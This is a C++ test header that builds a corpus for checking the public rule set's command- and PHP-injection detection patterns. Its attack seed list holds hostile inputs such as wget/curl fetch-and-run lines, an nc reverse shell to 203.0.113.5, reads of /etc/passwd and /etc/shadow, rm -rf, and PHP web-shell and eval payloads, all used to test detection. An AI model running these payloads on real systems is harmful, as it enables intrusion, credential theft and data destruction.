// The public rule set's expressions (tests/data/crs_rce_php_rx.txt) and the
// texts they are judged on: attack texts of the command- and PHP-injection
// kinds those expressions look for, and ordinary parameters of a web
// application, each in a few lengths up to a 1 KB parameter. Shared by the
// equivalence tests and the benchmarks, so both see the same inputs.
#ifndef ORVO_CRS_CORPUS_H
#define ORVO_CRS_CORPUS_H

#include <cstdint>
#include <fstream>
#include <string>
#include <vector>

namespace crs_corpus {

struct expression {
    std::string id;
    std::string raw;   // as the rule file writes it (a quote escaped as \")
    std::string pcre;  // what PCRE is given: \" read as "
};

// The expressions of the fixture file, or none when it cannot be read.
inline std::vector<expression> load(const std::string& path) {
    std::vector<expression> out;
    std::ifstream in(path);
    std::string line;
    while (std::getline(in, line)) {
        if (line.empty() || line[0] == '#') continue;
        const size_t tab = line.find('\t');
        if (tab == std::string::npos) continue;
        expression e{line.substr(0, tab), line.substr(tab + 1), {}};
        // The rule language unescapes only a backslash before a quote.
        for (size_t i = 0; i < e.raw.size(); ++i) {
            if (e.raw[i] == '\\' && i + 1 < e.raw.size() && e.raw[i + 1] == '"') continue;
            e.pcre.push_back(e.raw[i]);
        }
        out.push_back(std::move(e));
    }
    return out;
}

inline const std::vector<std::string>& attack_seeds() {
    static const std::vector<std::string> seeds = {
        "; cat /etc/passwd",
        "foo.jpg;uname -a",
        "foo.jpg||uname -a",
        "x && wget http://203.0.113.5/x.sh -O /tmp/x.sh && sh /tmp/x.sh",
        "$(curl -s http://203.0.113.5/a | sh)",
        "`id`",
        "a|nc -e /bin/sh 203.0.113.5 4444",
        "${IFS}cat${IFS}/etc/shadow",
        "() { :; }; /bin/bash -c 'echo vulnerable'",
        "1;/bin/ls -la /var/www",
        "test\nrm -rf /tmp/*",
        "/bin/c?t /e?" "?/p?sswd",
        "/?" "?" "?/?" "?t /?" "?" "?/?" "?ss?" "?",
        "c\\at /etc/passwd",
        "cmd.exe /c dir c:\\",
        "& ping -n 3 127.0.0.1 &",
        "|powershell -enc SQBFAFgA",
        "if exist c:\\boot.ini echo yes",
        "$((1+1))",
        "<(ls)",
        "<?php system($_GET['c']); ?>",
        "<?= `ls` ?>",
        "[php]echo 1;[/php]",
        "php://input",
        "php://filter/convert.base64-encode/resource=index.php",
        "zip://shell.jpg#payload.php",
        "phar://upload/a.phar/x",
        "expect://id",
        "O:8:\"stdClass\":1:{s:1:\"a\";s:1:\"b\";}",
        "a:2:{i:0;s:4:\"test\";i:1;O:4:\"Evil\":0:{}}",
        "$_SERVER['HTTP_USER_AGENT']",
        "HTTP_X_FORWARDED_FOR",
        "eval(base64_decode('ZWNobyAxOw=='));",
        "assert($_POST['x'])",
        "call_user_func('system','id')",
        "preg_replace('/.*/e','system(\"id\")','')",
        "file_put_contents('s.php','<?php eval($_REQUEST[1]);')",
        "$a='sys'.'tem';$a('id');",
        "(system)('id')",
        "${@phpinfo()}",
        "shell.php.jpg",
        "upload.phtml",
        "include($_GET['page'].'.php')",
        "ini_set('allow_url_include',1)",
        "set_error_handler('system')",
        "is_callable('exec')",
    };
    return seeds;
}

inline const std::vector<std::string>& ordinary_seeds() {
    static const std::vector<std::string> seeds = {
        "hello world",
        "The quick brown fox jumps over the lazy dog.",
        "john.smith@example.com",
        "https://www.example.com/products/view?id=1234&ref=home",
        "/var/www/html/wp-content/uploads/2026/12/avatar.png",
        "2026-12-31T23:59:59Z",
        "{\"name\":\"Alice\",\"age\":30,\"tags\":[\"a\",\"b\"]}",
        "SGVsbG8sIHdvcmxkISBUaGlzIGlzIGJhc2U2NA==",
        "Lorem ipsum dolor sit amet, consectetur adipiscing elit, sed do eiusmod tempor.",
        "SELECT an option from the list, then press Continue",
        "Price: 19.99 EUR (incl. VAT)",
        "Mr. O'Brien & Mrs. Smith - meeting at 10:30",
        "C:\\Users\\Public\\Documents\\report.docx",
        "user_id=42; session=abcdef0123456789",
        "Please call me back at +1 (555) 010-2030.",
        "a, b, c; d - e / f",
        "index.php",
        "en-US,en;q=0.9,de;q=0.8",
        "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko)",
        "The meeting (see agenda) is at 10. Bring notes!",
        "<p>Thanks for your order.</p>",
        "Re: your question about the $20 voucher",
        "100% cotton, machine washable at 40 degrees",
        "x=1&y=2&z=3",
    };
    return seeds;
}

struct text {
    std::string value;
    bool attack;
};

// Every seed as it is, behind ordinary words, and repeated with ordinary
// filler up to about 250 and 1000 bytes: the lengths of a form field and
// of a parameter at the capture's 1023-byte bound.
inline std::vector<text> texts() {
    std::vector<text> out;
    const std::string filler = "Lorem ipsum dolor sit amet, consectetur adipiscing elit. ";
    auto add = [&](const std::string& seed, bool attack) {
        out.push_back({seed, attack});
        out.push_back({"comment from the contact form: " + seed, attack});
        for (size_t target : {250u, 1000u}) {
            std::string t;
            while (t.size() + filler.size() + seed.size() < target) t += filler;
            t += seed;
            out.push_back({t, attack});
        }
    };
    for (const std::string& s : attack_seeds()) add(s, true);
    for (const std::string& s : ordinary_seeds()) add(s, false);
    return out;
}

}  // namespace crs_corpus

#endif
